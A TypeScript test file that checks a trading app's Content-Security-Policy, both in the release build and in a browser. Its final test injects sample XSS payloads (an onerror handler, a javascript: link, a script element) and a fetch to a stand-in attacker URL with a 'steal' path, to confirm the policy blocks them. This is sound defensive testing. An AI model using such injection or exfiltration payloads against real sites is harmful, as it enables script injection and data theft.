import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { afterAll, afterEach, beforeEach, describe, expect, inject, it } from 'vitest';

import { inlineCode } from '../scripts/csp';
import { control, DEMO, openMenuEntry, openPhone, openTab, type Phone, signIn } from './harness';

const root = join(import.meta.dirname, '..');

const served = async (path: string): Promise<Response> => fetch(new URL(path, inject('baseURL')));

/** The directives of the page's Content-Security-Policy meta tag, by name. */
function policyOf(html: string): Map<string, string[]> {
  // Expects http-equiv before content and double quotes around the value; the policy's own single
  // quotes can then stand inside it.
  const content = /<meta\s+http-equiv="Content-Security-Policy"\s+content="([^"]*)"/i.exec(html)?.[1];
  if (content === undefined) {
    throw new Error('no Content-Security-Policy meta tag');
  }
  // For example, default-src 'self'; img-src 'self' data: becomes default-src → ['self'] and
  // img-src → ['self', data:], with the quotes kept as part of the source. A closing semicolon
  // leaves an empty part, which the filter drops.
  return new Map(
    content
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((parts) => parts[0] !== '')
      .map(([name, ...sources]) => [name!, sources]),
  );
}

/** Every script file of the release build: those the page loads and every chunk they import, lazily or not. */
async function scriptFiles(html: string): Promise<Map<string, string>> {
  const files = new Map<string, string>();
  // Takes href as well as src, because preloaded chunks are named in link tags.
  const queue = [...html.matchAll(/(?:src|href)="([^"]+\.js)"/g)].map((m) => m[1]!);
  while (queue.length > 0) {
    const name = queue.shift()!;
    // Chunks may import each other, so a name already fetched is skipped; without this the loop
    // might not end.
    if (files.has(name)) {
      continue;
    }
    const response = await served(name);
    expect(response.status, name).toBe(200);
    const text = await response.text();
    files.set(name, text);
    // Finds the names of further chunks as quoted strings in the code, which covers lazy imports
    // too. A leading ./ is left out of the captured name, so the same chunk has one key in the
    // map.
    queue.push(...[...text.matchAll(/["'`]\.?\/?((?:chunk|main|polyfills)-[A-Za-z0-9]+\.js)["'`]/g)].map((m) => m[1]!));
  }
  return files;
}

/** Runs the release step that fits the policy to a build's dealer URLs, on a copy of the served page. */
function fitPolicy(html: string, env: Record<string, string>): { status: number | null; html: string; stderr: string } {
  const dir = mkdtempSync(join(tmpdir(), 'palvo-csp-'));
  try {
    writeFileSync(join(dir, 'index.html'), html);
    const run = spawnSync('npx', ['tsx', 'scripts/csp.ts', dir], {
      cwd: root,
      env: { ...process.env, DEALER_BASE_URL: '', DEALER_PRICE_URL: '', MARKET_WATCH_URL: '', ...env },
      encoding: 'utf8',
    });
    return { status: run.status, html: readFileSync(join(dir, 'index.html'), 'utf8'), stderr: run.stderr };
  } finally {
    rmSync(dir, { recursive: true, force: true });
  }
}

describe('release build', () => {
  it('ships a page that allows script from its own origin only, holds no inline code, and no source maps', async () => {
    const html = await (await served('index.html')).text();
    const policy = policyOf(html);
    expect(policy.get('default-src')).toEqual(["'self'"]);
    expect(policy.get('script-src')).toEqual(["'self'"]);
    expect(policy.get('object-src')).toEqual(["'none'"]);
    expect(policy.get('base-uri')).toEqual(["'self'"]);
    expect(policy.get('connect-src')).toEqual(["'self'"]);
    expect(policy.get('img-src')).toEqual(["'self'", 'data:']);
    // Ionic writes its component styles into the page at run time: inline styles only, never inline script.
    expect(policy.get('style-src')).toEqual(["'self'", "'unsafe-inline'"]);
    expect(inlineCode(html)).toEqual([]);
    // The policy must come before anything the page loads.
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.search(/<(script|link)\b/));

    const scripts = await scriptFiles(html);
    // Makes sure the crawl went beyond the files named in the page, so the checks below cover the
    // lazy chunks.
    expect(scripts.size).toBeGreaterThan(5);
    for (const [name, text] of scripts) {
      expect(text, name).not.toMatch(/sourceMappingURL/);
      // The character before eval keeps out method calls such as x.eval( and longer names that
      // merely end in eval.
      expect(text, name).not.toMatch(/[^.\w]eval\(|new Function\(/);
      // A plain 404 is required: a server answering unknown paths with the app's page would give
      // 200 here.
      expect((await served(`${name}.map`)).status, `${name}.map`).toBe(404);
    }
  });

  it.each<{ name: string; env: Record<string, string>; connect: string[] }>([
    {
      name: 'two dealer hosts',
      env: {
        DEALER_BASE_URL: 'https://dealer.example.com/mobil/v5/',
        DEALER_PRICE_URL: 'https://fiyat.example.net:8443/mobil/v5/showprice.aspx',
      },
      connect: ["'self'", 'https://dealer.example.com', 'https://fiyat.example.net:8443'],
    },
    {
      name: 'one dealer host for both',
      env: {
        DEALER_BASE_URL: 'https://dealer.example.com/mobil/v5/',
        DEALER_PRICE_URL: 'https://dealer.example.com/mobil/v5/showprice.aspx',
      },
      connect: ["'self'", 'https://dealer.example.com'],
    },
    { name: 'no dealer URLs (the serving origin)', env: {}, connect: ["'self'"] },
    {
      name: 'market-watch beside the dealer',
      env: {
        DEALER_BASE_URL: 'https://dealer.example.com/mobil/v5/',
        DEALER_PRICE_URL: 'https://dealer.example.com/mobil/v5/showprice.aspx',
        MARKET_WATCH_URL: 'https://mw.example.com/piyasa/',
      },
      connect: ["'self'", 'https://dealer.example.com', 'https://mw.example.com'],
    },
    {
      name: 'market-watch on the loopback, the dealer on the serving origin',
      env: { MARKET_WATCH_URL: 'http://127.0.0.1:8200/' },
      connect: ["'self'", 'http://127.0.0.1:8200'],
    },
  ])("fits connect-src to the build's dealer URLs: $name", async ({ env, connect }) => {
    const html = await (await served('index.html')).text();
    const fitted = fitPolicy(html, env);
    expect(fitted.status, fitted.stderr).toBe(0);
    const before = policyOf(html);
    const after = policyOf(fitted.html);
    expect(after.get('connect-src')).toEqual(connect);
    before.delete('connect-src');
    after.delete('connect-src');
    expect(after).toEqual(before);
    // Only the meta tag changed.
    expect(fitted.html.replace(/<meta http-equiv="Content-Security-Policy"[^>]*>/, '')).toBe(
      html.replace(/<meta\s+http-equiv="Content-Security-Policy"[^>]*>/, ''),
    );
  });

  it('refuses a page that carries inline script or no policy', async () => {
    const html = await (await served('index.html')).text();
    // Three pages, each spoilt in one way: an inline script element, an inline event handler, and
    // a missing policy tag. Were the replaced text absent from the page, the copy would stay
    // unspoilt, so the expected status of 1 also shows that the replacement took effect.
    expect(fitPolicy(html.replace('</body>', '<script>window.x = 1</script></body>'), {}).status).toBe(1);
    expect(fitPolicy(html.replace('<app-root>', '<app-root onclick="x()">'), {}).status).toBe(1);
    expect(fitPolicy(html.replace(/<meta\s+http-equiv="Content-Security-Policy"[^>]*>/, ''), {}).status).toBe(1);
  });
});

describe('the app under its policy', () => {
  let phone: Phone;
  beforeEach(async () => {
    await control('reset', {});
    phone = await openPhone();
    // Every violation the policy reports, in the order they come.
    await phone.page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
  });
  afterEach(async () => {
    await phone.close();
  });
  afterAll(async () => {
    await control('reset', {});
  });

  // Evaluated in the page, since the list lives on its window; the cast is there because Window
  // has no such property.
  const violations = () => phone.page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

  it('runs every screen and the ticket without a violation, and a deep link loads after a reload', async () => {
    const { page } = phone;
    await signIn(page, DEMO.username, DEMO.password, { remember: true });
    // The reload and the deep links below start the app anew and count on the remembered sign-in,
    // so its flag must be stored first.
    await page.waitForFunction(() => localStorage.getItem('isremember') === 'true');
    await page.locator('[data-code="EURUSD"] .pv-num', { hasText: /\d/ }).first().waitFor();
    await page.locator('[data-code="EURUSD"]').click();
    await page.locator('app-modal app-new-order-form :is(.price.al, .badge.al)', { hasText: /\d/ }).waitFor();
    await page.locator('app-modal :is(button.ticket-close, ion-toolbar ion-button)', { hasText: 'Kapat' }).click();
    await page.locator('app-modal').waitFor({ state: 'detached' });
    await page.locator('app-piyasa-verileri ion-segment-button', { hasText: 'Kripto Para' }).click();
    for (const tab of ['Yapılan İşlemler', 'Bekleyen Emirler']) {
      await openTab(page, tab);
    }
    for (const entry of ['Aktif Emirler Özeti', 'Ayarlar', 'Hesap Özeti']) {
      await openMenuEntry(page, entry);
    }
    // The reload must hit the route itself, so the address has to have changed before it.
    await page.waitForURL(/\/tabs\/hesapozeti$/);
    await page.reload();
    // Ionic leaves pages the customer has left in the DOM and marks them hidden; the filter picks
    // the one on screen.
    const figures = page.locator('app-hesap-ozeti:not(.ion-page-hidden) ion-list.hesap ion-item');
    await expect
      .poll(async () => (await figures.first().innerText()).replace(/\s+/g, ' ').trim())
      .toBe('Başlangıç Limiti 250000');
    for (const deep of ['/tabs/bekleyenemirler', '/tabs/yapilanislemler']) {
      const response = await page.goto(deep);
      // These paths are routes inside the app, so the server has to answer them with the page
      // instead of a 404.
      expect(response?.status()).toBe(200);
      await page
        .locator(`${deep.endsWith('bekleyenemirler') ? 'app-bekleyen-emirler' : 'app-yapilan-islemler'} ion-card`)
        .first()
        .waitFor();
    }
    expect(await violations()).toEqual([]);
    expect(phone.errors).toEqual([]);
  });

  it('blocks script put into the page and requests to any other origin', async () => {
    const { page } = phone;
    await page.goto('/login');
    await page.locator('app-login').waitFor();
    // Each attempt would leave its own number in __pwned: 1 from the image's error handler, 2 from
    // the javascript: link, 3 from the script element. A failure thus tells which one ran last.
    const outcome = await page.evaluate(async () => {
      const holder = document.createElement('div');
      holder.innerHTML =
        '<img src="x" onerror="window.__pwned = 1"><a id="js" href="javascript:window.__pwned = 2">x</a>';
      document.body.append(holder);
      (document.getElementById('js') as HTMLAnchorElement).click();
      // Built with createElement because a script element parsed from innerHTML is never executed,
      // policy or not.
      const inline = document.createElement('script');
      inline.textContent = 'window.__pwned = 3';
      document.body.append(inline);
      let fetched: string;
      try {
        // A refused connection and an unknown host both make fetch throw. What ties the result to
        // the policy is the connect-src violation expected at the end.
        await fetch('https://dealer.evil.example/steal?p=1');
        fetched = 'sent';
      } catch {
        fetched = 'blocked';
      }
      // The image error and the link's navigation come asynchronously, so they get 200 ms to take
      // effect before the result is read.
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { pwned: (window as unknown as { __pwned?: number }).__pwned, fetched };
    });
    expect(outcome).toEqual({ pwned: undefined, fetched: 'blocked' });
    const directives = (await violations()).map((v) => v.split(' ')[0]);
    // Each violation was recorded as directive and blocked address, and the split keeps the
    // directive. The three may come in any order and more than once.
    expect(directives).toEqual(expect.arrayContaining(['script-src-attr', 'script-src-elem', 'connect-src']));
  });
});
